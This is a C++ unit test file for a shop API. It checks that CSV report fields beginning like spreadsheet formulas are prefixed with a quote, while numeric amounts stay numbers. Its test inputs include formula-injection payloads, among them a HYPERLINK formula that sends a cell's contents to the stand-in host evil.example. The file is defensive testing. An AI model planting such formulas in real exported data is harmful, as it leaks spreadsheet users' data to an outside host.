// CSV answers that a spreadsheet opens: a text of the shop's data that begins like a formula
// (=, +, -, @, a tab, a CR) reaches the sheet as text, with a ' before it, while the numbers the
// server writes itself, negative amounts too, stay numbers. The field writer alone, then the
// reports on both engines.
#include <gtest/gtest.h>

#include <string>

#include "shop/api/api_answer.h"
#include "shop/api/sales_fixture.h"

namespace possum::testing {
namespace {

TEST(CsvCells, AFieldThatBeginsLikeAFormulaGetsAQuoteBeforeIt) {
  const struct {
    std::string field;
    std::string written;
  } cases[] = {
      {"=1+1", "'=1+1"},
      {"+31 20 555", "'+31 20 555"},
      {"-1+1", "'-1+1"},
      {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
      {"\tcake", "'\tcake"},
      {"\rcake", "\"'\rcake\""},
      {R"(=HYPERLINK("http://evil.example/?"&A1,"cash"))",
       R"csv("'=HYPERLINK(""http://evil.example/?""&A1,""cash"")")csv"},
      {"-", "'-"},
      {"-.5", "'-.5"},
      {"-1e3", "'-1e3"},
      {"- 12", "'- 12"},
      // Numbers as the server writes them are no formulas.
      {"-12.5", "-12.5"},
      {"-0.000001", "-0.000001"},
      {"-7", "-7"},
      {"12.5", "12.5"},
      // Texts that only hold such a character later stay as they are.
      {"a=b", "a=b"},
      {"Cake -20%", "Cake -20%"},
      {"", ""},
      {"x,y", "\"x,y\""},
  };
  for (const auto& c : cases) {
    std::string out;
    shop::api::appendCsvField(out, c.field);
    EXPECT_EQ(out, c.written) << c.field;
  }
  std::string row;
  shop::api::appendCsvRow(row, {"=cmd", "-2", "@x"});
  EXPECT_EQ(row, "'=cmd,-2,'@x\r\n");
}

// A sale of a product whose title is a formula, paid by a type that reads as one, refunded for
// a reason that does.
class CsvReports : public ShopOnEngine {
 protected:
  void SetUp() override {
    ASSERT_NO_FATAL_FAILURE(ShopOnEngine::SetUp());
    if (IsSkipped()) return;
    sql(R"(INSERT INTO products(id, title, stockqty) VALUES ('croissant', )"
        R"('=HYPERLINK("http://evil.example/?"&A1,"cash")', '10.000000'))");
    ASSERT_EQ(call("POST", "/api/v1/sales",
                   R"json({"number":10,"date":"2026-12-17 09:30","checkoutType":"@SUM(1+1)",)json"
                   R"("total":2,"tax":0.18,"lines":[{"productId":"croissant","quantity":1,)"
                   R"("subtotal":1.82,"total":2,"tax":0.18}]})")
                  .status,
              201);
    ASSERT_EQ(call("POST", "/api/v1/sales/10/refunds",
                   R"({"reason":"+1 refund","date":"2026-12-17 10:00"})")
                  .status,
              201);
  }
  std::string csv(const std::string& target) {
    LogCapture quiet;
    const ApiAnswer answer =
        callApi(*shop_, "GET", "/api/v1/reports/" + target, std::nullopt, {{"Accept", "text/csv"}});
    EXPECT_EQ(answer.status, 200) << target << ": " << answer.body;
    return answer.body;
  }
};

TEST_P(CsvReports, TextsThatReadAsFormulasAreQuotedAndAmountsStayNumbers) {
  const struct {
    std::string target;
    std::string row;
  } cases[] = {
      {"best-sellers?from=2026-12-17&to=2026-12-17",
       "\r\ncroissant,\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"cash\"\")\",true,"},
      {"payment-types?from=2026-12-17&to=2026-12-17", "\r\n'@SUM(1+1),"},
      {"end-of-day?day=2026-12-17", "\r\nrefund,'@SUM(1+1),1000000000,10,1,-2,-0.18,-1.82,'+1 refund\r\n"},
  };
  for (const auto& c : cases) {
    const std::string body = csv(c.target);
    EXPECT_NE(body.find(c.row), std::string::npos) << c.target << ":\n" << body;
  }
}

INSTANTIATE_TEST_SUITE_P(BothEngines, CsvReports,
                         ::testing::Values(Engine::kSqlite, Engine::kPostgres), engineName);

}  // namespace
}  // namespace possum::testing
